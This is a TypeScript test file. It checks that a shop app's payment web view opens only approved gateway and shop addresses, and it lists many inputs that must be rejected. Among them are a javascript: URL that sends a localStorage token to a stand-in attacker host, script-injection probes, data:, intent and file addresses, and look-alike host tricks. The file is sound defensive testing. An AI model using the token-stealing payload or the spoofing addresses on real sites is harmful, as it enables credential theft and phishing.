import { describe, expect, it } from 'vitest';
import { createIframeWebView } from './browser_web_view';
import { isPaymentPageAddress, type PaymentPageHosts } from './web_address';

const shop: PaymentPageHosts = {
  hosts: ['bka.sh', 'bkash.com', 'sslcommerz.com', 'glimora.com.bd'],
  loopback: false,
};
const demo: PaymentPageHosts = { ...shop, loopback: true };

describe('the payment web view address check', () => {
  it.each([
    ['a gateway itself', 'https://bkash.com/checkout', true],
    ['a gateway sub-domain', 'https://pay.bkash.com/checkout?paymentID=TR0011', true],
    ['a deeper sub-domain', 'https://tokenized.pay.bka.sh/v1.2.0-beta/checkout', true],
    ['a card page', 'https://securepay.sslcommerz.com/gwprocess/v4/image.php?Q=pay', true],
    ["the shop's own domain", 'https://glimora.com.bd/payment/success', true],
    ["a sub-domain of the shop's", 'https://www.glimora.com.bd/payment/success', true],
    ['a gateway in capitals', 'HTTPS://Pay.BKash.COM/checkout', true],
    ['the default port written out', 'https://pay.bkash.com:443/checkout', true],
    ['a look-alike by suffix', 'https://bkash.com.evil.example/', false],
    ['a look-alike by suffix, in capitals', 'https://BKASH.COM.Evil.Example/', false],
    ['a look-alike by prefix', 'https://evilbkash.com/', false],
    ['a look-alike by prefix, dashed', 'https://pay-bkash.com/', false],
    ['a look-alike by user name', 'https://www.bkash.com@evil.example/', false],
    ['a look-alike by user name and password', 'https://pay.bkash.com:443@evil.example/', false],
    ['a user name before a gateway', 'https://customer@pay.bkash.com/', false],
    ['a look-alike by a backslash', 'https://evil.example\\@pay.bkash.com/', false],
    ['a gateway on another port', 'https://pay.bkash.com:8443/checkout', false],
    ['a gateway named in the path', 'https://evil.example/pay.bkash.com/', false],
    ['a gateway named in the query', 'https://evil.example/?next=https://pay.bkash.com/', false],
    ['a gateway with a trailing dot', 'https://pay.bkash.com./checkout', false],
    ['a gateway over plain http', 'http://pay.bkash.com/checkout', false],
    ['another https page', 'https://evil.example/pay', false],
    ['the demo shop outside the demo', 'http://127.0.0.1:8080/pay/bkash/31', false],
    ['a script', 'javascript:fetch("//evil.example?t="+localStorage.token)', false],
    ['a script in capitals', 'JavaScript:alert(1)', false],
    ['a data page', 'data:text/html,<script>alert(1)</script>', false],
    [
      'an Android intent',
      'intent://pay#Intent;scheme=bkash;package=com.bKash.customerapp;end',
      false,
    ],
    ['a file', 'file:///data/data/com.glimora.shop/files/x.html', false],
    ['a relative address', '/pay/bkash/31', false],
    ['no address', '', false],
  ])('%s', (_, url, openable) => {
    expect(isPaymentPageAddress(url, shop)).toBe(openable);
  });

  it.each([
    ['the demo shop on 127.0.0.1', 'http://127.0.0.1:8080/pay/bkash/31', true],
    ['the demo shop on another loopback address', 'http://127.0.0.2:8080/pay/bkash/31', true],
    ['the demo shop on localhost', 'http://localhost:8080/pay/card/31', true],
    ['the demo shop on ::1', 'http://[::1]:8080/pay/card/31', true],
    ['a gateway, as outside the demo', 'https://pay.bkash.com/checkout', true],
    ['plain http to another machine', 'http://pay.example/checkout', false],
    ['a look-alike of loopback', 'http://127.0.0.1.evil.example/pay', false],
    ['a look-alike of localhost', 'https://localhost.evil.example/pay', false],
    ['a script', 'javascript:alert(1)', false],
  ])('in the demo build: %s', (_, url, openable) => {
    expect(isPaymentPageAddress(url, demo)).toBe(openable);
  });

  it.each(['javascript:alert(1)', 'https://bkash.com.evil.example/'])(
    'lets the browser web view open nothing for %s',
    async (url) => {
      const area = document.createElement('div');
      const opening = createIframeWebView().open({
        url,
        area,
        ignoredChannel: 'Toast',
        onPageStarted: () => undefined,
        onPageFinished: () => undefined,
      });
      await expect(opening).rejects.toThrow();
      expect(area.querySelector('iframe')).toBeNull();
    },
  );
});
